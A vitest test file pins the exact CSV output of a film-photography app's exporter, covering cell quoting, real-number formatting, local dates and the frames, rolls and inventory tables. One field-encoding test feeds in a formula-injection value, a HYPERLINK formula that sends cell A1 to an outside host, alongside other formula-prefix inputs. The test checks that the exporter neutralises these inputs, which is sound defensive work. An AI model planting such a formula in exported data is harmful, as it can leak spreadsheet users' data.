/*
 * Pins the exact text of the CSV export, from single cells up to whole tables. The first group
 * feeds values to `_field` and rows to `encodeCsv`, the second checks `_date` around midnight in a
 * fixed time zone, and the third builds model records and compares complete output strings. That
 * last group shares two stocks, a name lookup and a date helper, and takes its expected header
 * lines from the exported header arrays, except for the empty frames table.
 */
import { afterEach, describe, expect, it } from 'vitest';
import {
  _date,
  _field,
  csvInt,
  encodeCsv,
  FRAMES_HEADER,
  framesCsv,
  INVENTORY_HEADER,
  inventoryCsv,
  ROLLS_HEADER,
  rollsCsv,
  type CsvValue,
} from './csv_export';
import { FilmInventoryItem, InventoryEntry } from './models/film_inventory_item';
import { FilmStock } from './models/film_stock';
import { Frame } from './models/frame';
import { Roll } from './models/roll';
import { RollStatus } from './models/roll_status';
import { StorageState } from './models/storage_state';

describe('CSV field encoding', () => {
  // Each row is a title, a value and its expected cell. JavaScript can't tell 1.0 from 1, so
  // integers must come wrapped by `csvInt`: a bare 30 becomes 30.0. The apostrophe goes on before
  // the quoting check, so a leading carriage return gets both, while a leading tab gets the
  // apostrophe alone.
  it.each<[string, CsvValue, string]>([
    ['plain text', 'Portra 400', 'Portra 400'],
    ['Chinese', '阴天,逆光', '"阴天,逆光"'],
    ['a quote', 'say "cheese"', '"say ""cheese"""'],
    ['a line feed', 'a\nb', '"a\nb"'],
    ['a carriage return', 'a\rb', '"a\rb"'],
    ['a lone quote', '"', '""""'],
    ['empty text', '', ''],
    ['absent', undefined, ''],
    ['null', null, ''],
    ['an integer', csvInt(36), '36'],
    ['a negative integer', csvInt(-1), '-1'],
    ['real 2.8', 2.8, '2.8'],
    ['real 1.0', 1.0, '1.0'],
    ['real 0.008', 0.008, '0.008'],
    ['real 1/125', 1 / 125, '0.008'],
    ['real 1e-7', 1e-7, '1e-7'],
    ['real 1e21', 1e21, '1e+21'],
    ['real -0.3', -0.3, '-0.3'],
    ['real 30', 30, '30.0'],
    ['real 0.1 + 0.2', 0.1 + 0.2, '0.30000000000000004'],
    // Text a spreadsheet would run gets an apostrophe; numbers stay numbers.
    ['a formula', '=HYPERLINK("http://x.cn/?"&A1,"click")', `"'=HYPERLINK(""http://x.cn/?""&A1,""click"")"`],
    ['a leading plus', '+86 10 1234', "'+86 10 1234"],
    ['a leading minus', '-2+3', "'-2+3"],
    ['a leading at', '@SUM(A1)', "'@SUM(A1)"],
    ['a leading tab', '\t=1', "'\t=1"],
    ['a leading carriage return', '\r=1', `"'\r=1"`],
    ['a formula sign further in', 'a=1', 'a=1'],
    ['a negative real', -1.5, '-1.5'],
  ])('%s', (_, value, text) => {
    expect(_field(value)).toBe(text);
  });

  it('writes reals that read back to the same value', () => {
    // 5e-324 is the smallest positive double, and 1e21 is where `String` switches to an exponent.
    for (const x of [2.8, 1 / 3, 1 / 125, 1e-7, 1e21, 123456.789, -12.5, 5e-324]) {
      const text = _field(x);
      // 1e+21 has no decimal point, so the exponent has to count as the mark of a real too.
      expect(/[.e]/.test(text)).toBe(true);
      expect(Number(text)).toBe(x);
    }
  });

  it('ends every row with one line feed, the last included, and no carriage return', () => {
    // Absent and empty text both encode to nothing, so a reader can't tell them apart.
    expect(
      encodeCsv([
        ['a', undefined, csvInt(1)],
        ['', 'x,y', 2.5],
      ]),
    ).toBe('a,,1\n,"x,y",2.5\n');
    // No rows give no text at all, not a lone line feed.
    expect(encodeCsv([])).toBe('');
  });
});

describe('CSV dates', () => {
  const tz = process.env.TZ;
  afterEach(() => {
    // Assigning undefined to an environment variable would store the text "undefined", so an unset
    // zone has to be deleted instead.
    if (tz === undefined) delete process.env.TZ;
    else process.env.TZ = tz;
  });

  it('writes the local calendar date whatever the hour', () => {
    // Set before any `Date` is built, because both the constructor and the getters use the local
    // zone.
    process.env.TZ = 'Asia/Shanghai';
    // 00:30 and 23:59 on 9 March in Shanghai fall on 8 and 9 March in UTC.
    expect(_date(new Date(2026, 2, 9, 0, 30))).toBe('2026-03-09');
    expect(_date(new Date(2026, 2, 9, 23, 59))).toBe('2026-03-09');
    // Shows that the zone took effect: the UTC date of the same instant is a day earlier, so a
    // `_date` based on UTC would fail above.
    expect(new Date(2026, 2, 9, 0, 30).toISOString().slice(0, 10)).toBe('2026-03-08');
    // Month and day are padded to two digits, the year is not.
    expect(_date(new Date(812, 0, 1))).toBe('812-01-01');
    expect(_date(undefined)).toBe('');
  });
});

const portra = new FilmStock({
  id: 1,
  name: 'Portra 400',
  brand: 'Kodak',
  boxIso: 400,
  isColor: true,
  colorStyles: ['暖调', '人像'],
});
const hp5 = new FilmStock({ id: 2, name: 'HP5 Plus', boxIso: 400, isColor: false });
const stockName = (id: number) => [portra, hp5].find((s) => s.id === id)?.name ?? `胶卷 #${id}`;
/**
 * Built and read back in local time, so the expected dates hold in whatever zone the tests run.
 */
const day = (d: number, h = 12) => new Date(2026, 2, d, h);

describe('the three tables', () => {
  it('writes frames with their roll labels, reals and empty fields', () => {
    const frames = [
      new Frame({
        rollId: 7,
        frameNumber: 1,
        shotAt: day(9, 23),
        apertureN: 2.8,
        shutterSeconds: 1 / 125,
        ev100: 12,
        compensationStops: -0.3,
        note: '逆光, "剪影"',
      }),
      new Frame({ rollId: 8, frameNumber: 2 }),
    ];
    const labels: Record<number, string> = { 7: 'Portra 400 #7', 8: '胶卷 #99 #8' };
    expect(framesCsv(frames, (id) => labels[id])).toBe(
      `${FRAMES_HEADER.join(',')}\n` +
        'Portra 400 #7,1,2026-03-09,2.8,0.008,12.0,-0.3,"逆光, ""剪影"""\n' +
        '胶卷 #99 #8,2,,,,,,\n',
    );
    // The header is spelled out here, so a changed column title fails this check; the joined
    // header above would simply follow the change.
    expect(framesCsv([], () => '')).toBe('胶卷,帧号,时间,光圈,快门(秒),EV100,补偿(档),备注\n');
  });

  it('writes rolls with the frame count, status label, missing camera and missing stock', () => {
    // The count cell is `nextFrame` less one over `frameCount`: 13 and 36 give 12/36, and the
    // second roll's 0/12 relies on a default `nextFrame` of 1.
    const rolls = [
      new Roll({
        id: 1,
        filmStockId: 1,
        format: '120',
        cameraId: 3,
        eiShot: 800,
        frameCount: 36,
        nextFrame: 13,
        loadedAt: day(1),
        finishedAt: day(2),
        status: RollStatus.archived,
        labName: '蓝调, 冲洗',
        devMethod: 'C-41 +1',
        devPrice: 30,
        scanResolution: '3000x2000',
        sentAt: day(3),
        developedAt: day(4),
        scannedAt: day(5),
        archivedAt: day(6),
      }),
      // Its camera was deleted and its stock is no longer in the library.
      new Roll({ id: 2, filmStockId: 99, cameraId: 4, frameCount: 12 }),
    ];
    const cameras: Record<number, string> = { 3: 'Hasselblad 500C/M' };
    // The lookup must accept undefined for a roll without a camera; an unknown id such as 4 also
    // yields undefined, hence an empty cell.
    expect(rollsCsv(rolls, (id) => (id === undefined ? undefined : cameras[id]), stockName)).toBe(
      `${ROLLS_HEADER.join(',')}\n` +
        'Portra 400,120,Hasselblad 500C/M,800,12/36,已归档,2026-03-01,2026-03-02,"蓝调, 冲洗",C-41 +1,30.0,3000x2000,2026-03-03,2026-03-04,2026-03-05,2026-03-06\n' +
        '胶卷 #99,135,,,0/12,拍摄中,,,,,,,,,,\n',
    );
  });

  it('writes inventory entries with colour, tags and storage labels', () => {
    // Styles are joined with a slash, so several fit in one cell without quoting. The second entry
    // pins the defaults: its storage label and a quantity of 1 of 1.
    const entries = [
      new InventoryEntry(
        new FilmInventoryItem({
          filmStockId: 1,
          purchaseDate: day(1),
          purchaseChannel: '闲鱼',
          purchasePrice: 65.5,
          expiryDate: day(20),
          storageState: StorageState.frozen,
          quantityTotal: 5,
          quantityRemaining: 2,
        }),
        portra,
      ),
      new InventoryEntry(new FilmInventoryItem({ filmStockId: 2 }), hp5),
    ];
    expect(inventoryCsv(entries)).toBe(
      `${INVENTORY_HEADER.join(',')}\n` +
        'Portra 400,Kodak,400,彩色,暖调/人像,冷冻,2026-03-01,闲鱼,65.5,2026-03-20,5,2\n' +
        'HP5 Plus,,400,黑白,,常温,,,,,1,1\n',
    );
  });
});
